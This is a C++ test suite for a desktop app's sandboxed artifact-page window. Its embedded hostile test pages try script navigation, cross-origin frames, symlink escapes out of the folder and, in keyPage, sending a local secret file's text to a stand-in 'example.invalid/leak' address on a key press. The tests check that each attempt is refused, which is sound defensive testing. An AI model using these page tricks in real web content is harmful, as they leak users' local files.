// An artifact page on the test desktop, in its file window, driven with real pointer input:
// the page's script navigation, its frame from another origin, its redirect and its image
// through a symbolic link out of the folder are all refused while the page stays; a click on a
// link through that symbolic link is refused too; a click on a secure web link reaches the
// desktop's opener (a fake xdg-open on PATH that records what it was given). A key press opens
// only the link that had the focus when the key went down: neither an address the page makes
// and clicks on that key, carrying a file of its folder, nor one it gives the link afterwards. Each
// window has an off-the-record profile of its own, a closed window is released, and folders that
// would open the whole disk or the home are refused.

#include "Torvane/runs/ArtifactFileWindow.h"
#include "Torvane/runs/ArtifactViewController.h"
#include "tests/desktop/PeerApp.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QGuiApplication>
#include <QJsonDocument>
#include <QJsonObject>
#include <QQmlEngine>
#include <QQmlExtensionPlugin>
#include <QQuickWindow>
#include <QTemporaryDir>
#include <QtWebEngineQuick/QQuickWebEngineProfile>
#include <QtWebEngineQuick/qtwebenginequickglobal.h>
#include <gtest/gtest.h>
#include <xcb/xcb.h>
#include <xcb/xtest.h>

Q_IMPORT_QML_PLUGIN(Torvane_RunsPlugin)
Q_IMPORT_QML_PLUGIN(Torvane_MessagesPlugin)

using namespace torvane::runs;

namespace {

// Runs the event loop until `done` holds or the deadline passes.
bool spinUntil(const std::function<bool()>& done, int deadlineMs = 30000) {
    QElapsedTimer clock;
    clock.start();
    while (!done()) {
        if (clock.elapsed() > deadlineMs) {
            return false;
        }
        QCoreApplication::processEvents(QEventLoop::AllEvents, 20);
    }
    return true;
}

void write(const QString& path, const QByteArray& content) {
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(content);
}

// A one-pixel PNG.
QByteArray pixel() {
    return QByteArray::fromBase64(
        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAIAAACQd1PeAAAADElEQVR4nGP4z8AAAAMBAQDJ/"
        "pLvAAAAAElFTkSuQmCC");
}

// The page reports through its title, as JSON: which images loaded and where its two links are.
const char* page = R"(<!doctype html>
<html><head><title>start</title>
<meta http-equiv="refresh" content="0;url=https://example.invalid/redirect">
<style>a { display: block; font-size: 40px; margin: 30px; }</style></head>
<body>
<a id="escape" href="escape/secret.html">through the link</a>
<a id="web" href="https://example.invalid/clicked">on the web</a>
<img id="inside" src="sub/pixel.png"><img id="outside" src="escape/pixel.png">
<iframe src="https://example.invalid/frame" width="50" height="50"></iframe>
<script>
const state = {inside: "waiting", outside: "waiting"};
function report() {
  const r = (id) => { const b = document.getElementById(id).getBoundingClientRect();
                      return {x: b.left + 20, y: b.top + b.height / 2}; };
  state.escape = r("escape"); state.web = r("web");
  document.title = JSON.stringify(state);
}
for (const id of ["inside", "outside"]) {
  const img = document.getElementById(id);
  img.onload = () => { state[id] = "loaded"; report(); };
  img.onerror = () => { state[id] = "blocked"; report(); };
}
window.onload = () => {
  report();
  setTimeout(() => { location.href = "https://example.invalid/script"; }, 1000);
};
</script></body></html>)";

// A page that answers Return with what a script can do with it: it clicks a link of its own to
// an address carrying a file of its folder, and gives the focused link another address; both
// once. A pointer click on the page's empty part puts the focus on the link, and after that
// first Return also gives the link a new address.
const char* keyPage = R"(<!doctype html>
<html><head><title>start</title>
<style>a { display: block; font-size: 40px; margin: 30px; }</style></head>
<body>
<a id="web" href="https://example.invalid/clicked">on the web</a>
<script>
let secret = null, armed = true, clicks = 0;
fetch("secret.txt").then((r) => r.text()).then((t) => {
  secret = t;
  document.title = "ready";
});
document.addEventListener("click", (e) => {
  if (e.detail === 0) return; // a key's or a script's click, not the pointer's
  const web = document.getElementById("web");
  if (!armed) web.href = "https://example.invalid/second";
  if (e.target !== web) web.focus();
  document.title = "clicked:" + (++clicks) + ":" + document.activeElement.id;
});
document.addEventListener("keydown", (e) => {
  if (e.key !== "Enter" || !armed) return;
  armed = false;
  const leak = document.createElement("a");
  leak.href = "https://example.invalid/leak?d=" + encodeURIComponent(secret);
  document.body.appendChild(leak);
  leak.click();
  document.getElementById("web").href = "https://example.invalid/changed";
});
</script></body></html>)";

// Pointer input as the X server gets it from a device.
struct Pointer {
    xcb_connection_t* conn = xcb_connect(nullptr, nullptr);
    xcb_window_t root = xcb_setup_roots_iterator(xcb_get_setup(conn)).data->root;
    ~Pointer() { xcb_disconnect(conn); }
    void moveTo(QPoint at) {
        xcb_test_fake_input(conn, XCB_MOTION_NOTIFY, 0, XCB_CURRENT_TIME, root, at.x(), at.y(), 0);
        xcb_flush(conn);
    }
    void click() {
        xcb_test_fake_input(conn, XCB_BUTTON_PRESS, 1, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
        xcb_test_fake_input(conn, XCB_BUTTON_RELEASE, 1, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
        xcb_flush(conn);
    }
    // Return, on the key the server's keyboard map gives it.
    void pressReturn() {
        const xcb_setup_t* setup = xcb_get_setup(conn);
        const auto first = setup->min_keycode;
        const std::uint8_t count = setup->max_keycode - first + 1;
        auto* map = xcb_get_keyboard_mapping_reply(
            conn, xcb_get_keyboard_mapping(conn, first, count), nullptr);
        ASSERT_NE(map, nullptr);
        const xcb_keysym_t* syms = xcb_get_keyboard_mapping_keysyms(map);
        std::uint8_t code = 0;
        for (int k = 0; k < count && code == 0; ++k) {
            if (syms[k * map->keysyms_per_keycode] == 0xff0d) { // XK_Return
                code = std::uint8_t(first + k);
            }
        }
        free(map);
        ASSERT_NE(code, 0);
        xcb_test_fake_input(conn, XCB_KEY_PRESS, code, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
        xcb_test_fake_input(conn, XCB_KEY_RELEASE, code, XCB_CURRENT_TIME, XCB_NONE, 0, 0, 0);
        xcb_flush(conn);
    }
};

class ArtifactPageTest : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(dir.isValid());
        site = dir.filePath("site");
        outside = dir.filePath("outside");
        QDir().mkpath(site + "/sub");
        QDir().mkpath(outside);
        QDir().mkpath(dir.filePath("bin"));
        write(site + "/index.html", page);
        write(site + "/sub/pixel.png", pixel());
        write(outside + "/pixel.png", pixel());
        write(outside + "/secret.html", "<html><title>secret</title></html>");
        ASSERT_TRUE(QFile::link(outside, site + "/escape"));
        // The desktop's opener, recording each address it is given.
        opened = dir.filePath("opened.txt");
        const QString opener = dir.filePath("bin/xdg-open");
        write(opener, ("#!/bin/sh\necho \"$1\" >> '" + opened + "'\n").toUtf8());
        QFile::setPermissions(opener, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        qputenv("PATH", (dir.filePath("bin") + ":" + qgetenv("PATH")).toUtf8());
        engine.addImportPath(QStringLiteral(":/qt/qml"));
    }
    void TearDown() override {
        ArtifactFileWindow::closeAll();
        spinUntil([] { return false; }, 200);
    }

    QString openedText() const {
        QFile f(opened);
        return f.open(QIODevice::ReadOnly) ? QString::fromUtf8(f.readAll()) : QString();
    }

    QTemporaryDir dir;
    QString site, outside, opened;
    QQmlEngine engine;
};

} // namespace

TEST_F(ArtifactPageTest, ThePagesOwnAttemptsAreRefusedAndOnlyTheUsersClickReachesTheBrowser) {
    const QUrl index = QUrl::fromLocalFile(site + "/index.html");
    ASSERT_EQ(ArtifactFileWindow::open(engine, index), ArtifactFileWindow::Outcome::opened);
    QQuickWindow* window = ArtifactFileWindow::window(index);
    ASSERT_NE(window, nullptr);
    auto* controller = window->findChild<ArtifactViewController*>();
    auto* web = window->findChild<QQuickItem*>("artifactWebView");
    ASSERT_TRUE(controller && web);
    std::vector<QString> refused;
    QObject::connect(controller, &ArtifactViewController::navigationRefused,
                     [&](const QUrl& url, bool) { refused.push_back(url.toString()); });
    const auto wasRefused = [&](const QString& url) {
        return std::find(refused.begin(), refused.end(), url) != refused.end();
    };

    // The page's own attempts: each refused, the page stays.
    QJsonObject state;
    ASSERT_TRUE(spinUntil([&] {
        state = QJsonDocument::fromJson(web->property("title").toString().toUtf8()).object();
        const auto settled = [&](const char* id) {
            const auto value = state.value(id).toString();
            return value == "loaded" || value == "blocked";
        };
        return settled("inside") && settled("outside");
    })) << web->property("title").toString().toStdString();
    EXPECT_EQ(state.value("inside").toString(), "loaded");
    EXPECT_EQ(state.value("outside").toString(), "blocked"); // through the symbolic link
    ASSERT_TRUE(spinUntil([&] {
        return wasRefused("https://example.invalid/script") &&
               wasRefused("https://example.invalid/frame") &&
               wasRefused("https://example.invalid/redirect");
    })) << refused.size();
    EXPECT_EQ(web->property("url").toUrl(), index);
    EXPECT_FALSE(window->title().isEmpty()); // the untitled window took the page's title

    // A click on the link through the symbolic link: refused, the page stays.
    Pointer pointer;
    const auto pointAt = [&](const char* id) {
        const auto at = state.value(id).toObject();
        return window->mapToGlobal(
            QPoint(int(at.value("x").toDouble()), int(at.value("y").toDouble())));
    };
    pointer.moveTo(pointAt("escape"));
    ASSERT_TRUE(spinUntil(
        [&] { return controller->hoveredLink().toString().endsWith("/escape/secret.html"); }));
    pointer.click();
    ASSERT_TRUE(spinUntil(
        [&] { return wasRefused(QUrl::fromLocalFile(site + "/escape/secret.html").toString()); }));
    EXPECT_EQ(web->property("url").toUrl(), index);

    // A click on the secure web link: the desktop's opener gets it, the page stays.
    pointer.moveTo(pointAt("web"));
    ASSERT_TRUE(spinUntil(
        [&] { return controller->hoveredLink().toString() == "https://example.invalid/clicked"; }));
    pointer.click();
    ASSERT_TRUE(spinUntil([&] { return !openedText().isEmpty(); }));
    spinUntil([] { return false; }, 300);
    EXPECT_EQ(openedText(), "https://example.invalid/clicked\n"); // nothing the page tried itself
    EXPECT_EQ(web->property("url").toUrl(), index);
}

TEST_F(ArtifactPageTest, AKeyOpensOnlyTheLinkThatHadTheFocusWhenItWentDown) {
    write(site + "/keys.html", keyPage);
    write(site + "/secret.txt", "the file's text");
    const QUrl keys = QUrl::fromLocalFile(site + "/keys.html");
    ASSERT_EQ(ArtifactFileWindow::open(engine, keys), ArtifactFileWindow::Outcome::opened);
    QQuickWindow* window = ArtifactFileWindow::window(keys);
    ASSERT_NE(window, nullptr);
    auto* controller = window->findChild<ArtifactViewController*>();
    auto* web = window->findChild<QQuickItem*>("artifactWebView");
    ASSERT_TRUE(controller && web);
    std::vector<QString> refused;
    QObject::connect(controller, &ArtifactViewController::navigationRefused,
                     [&](const QUrl& url, bool) { refused.push_back(url.toString()); });
    const auto title = [&] { return web->property("title").toString(); };
    ASSERT_TRUE(spinUntil([&] { return title() == "ready"; })) << title().toStdString();
    ASSERT_TRUE(spinUntil([&] { return window->isActive(); }));

    // Into the page's empty part, far below its one link: the link takes the focus.
    Pointer pointer;
    pointer.moveTo(window->mapToGlobal(QPoint(window->width() / 2, window->height() - 40)));
    pointer.click();
    ASSERT_TRUE(spinUntil([&] { return title() == "clicked:1:web"; })) << title().toStdString();

    // The first Return: the page's own link with the file's text, and the address it gave the
    // focused link after the key went down, are both refused.
    pointer.pressReturn();
    const auto wasRefused = [&](const QString& prefix) {
        return std::any_of(refused.begin(), refused.end(),
                           [&](const QString& url) { return url.startsWith(prefix); });
    };
    ASSERT_TRUE(spinUntil([&] {
        return wasRefused("https://example.invalid/leak?d=the file") &&
               wasRefused("https://example.invalid/changed");
    })) << refused.size();
    EXPECT_EQ(openedText(), "");

    // The link gets a new address before the next key goes down: Return opens that one.
    pointer.click();
    ASSERT_TRUE(spinUntil([&] { return title() == "clicked:2:web"; })) << title().toStdString();
    pointer.pressReturn();
    ASSERT_TRUE(spinUntil([&] { return !openedText().isEmpty(); }));
    spinUntil([] { return false; }, 300);
    EXPECT_EQ(openedText(), "https://example.invalid/second\n");
    EXPECT_EQ(web->property("url").toUrl(), keys);
}

TEST_F(ArtifactPageTest, EachWindowHasItsOwnOffTheRecordProfileAndAClosedWindowIsReleased) {
    QDir().mkpath(dir.filePath("other"));
    write(dir.filePath("other/page.html"), "<html><title>other</title></html>");
    const QUrl first = QUrl::fromLocalFile(site + "/sub/../index.html");
    const QUrl second = QUrl::fromLocalFile(dir.filePath("other/page.html"));
    ASSERT_EQ(ArtifactFileWindow::open(engine, first), ArtifactFileWindow::Outcome::opened);
    ASSERT_EQ(ArtifactFileWindow::open(engine, second), ArtifactFileWindow::Outcome::opened);
    // The same file again, by another spelling: the shown window comes forward.
    EXPECT_EQ(ArtifactFileWindow::open(engine, QUrl::fromLocalFile(site + "/index.html")),
              ArtifactFileWindow::Outcome::broughtForward);
    EXPECT_EQ(ArtifactFileWindow::count(), 2u);

    QPointer<QQuickWindow> a = ArtifactFileWindow::window(first);
    QPointer<QQuickWindow> b = ArtifactFileWindow::window(second);
    auto* profileA = a->findChild<QQuickWebEngineProfile*>();
    auto* profileB = b->findChild<QQuickWebEngineProfile*>();
    ASSERT_TRUE(profileA && profileB);
    EXPECT_NE(profileA, profileB);
    EXPECT_TRUE(profileA->isOffTheRecord());
    EXPECT_TRUE(profileB->isOffTheRecord());
    ASSERT_TRUE(spinUntil([&] { return b->title() == "other"; }));

    a->close();
    ASSERT_TRUE(spinUntil([&] { return a.isNull(); }));
    EXPECT_EQ(ArtifactFileWindow::count(), 1u);
    EXPECT_EQ(ArtifactFileWindow::open(engine, first), ArtifactFileWindow::Outcome::opened);
    EXPECT_EQ(ArtifactFileWindow::count(), 2u);
}

TEST_F(ArtifactPageTest, APageWhoseFolderIsTheDiskOrTheHomeIsRefused) {
    for (const QString& path : {QString("/page.html"), QDir::homePath() + "/page.html",
                                QDir::homePath() + "/./page.html"}) {
        EXPECT_EQ(ArtifactFileWindow::open(engine, QUrl::fromLocalFile(path)),
                  ArtifactFileWindow::Outcome::refused)
            << path.toStdString();
    }
    EXPECT_EQ(ArtifactFileWindow::open(engine, QUrl("https://example.com/page.html")),
              ArtifactFileWindow::Outcome::refused);
    // An engine that cannot build the window (it does not find the app's modules) refuses too.
    QQmlEngine bare;
    bare.setImportPathList({});
    EXPECT_EQ(ArtifactFileWindow::open(bare, QUrl::fromLocalFile(site + "/index.html")),
              ArtifactFileWindow::Outcome::refused);
    EXPECT_EQ(ArtifactFileWindow::count(), 0u);
}

int main(int argc, char** argv) {
    // The app's views draw with Qt Quick's software renderer; the pages do too.
    QQuickWindow::setGraphicsApi(QSGRendererInterface::Software);
    QtWebEngineQuick::initialize();
    QGuiApplication app(argc, argv);
    return torvane::testing::runDesktopTests(argc, argv);
}
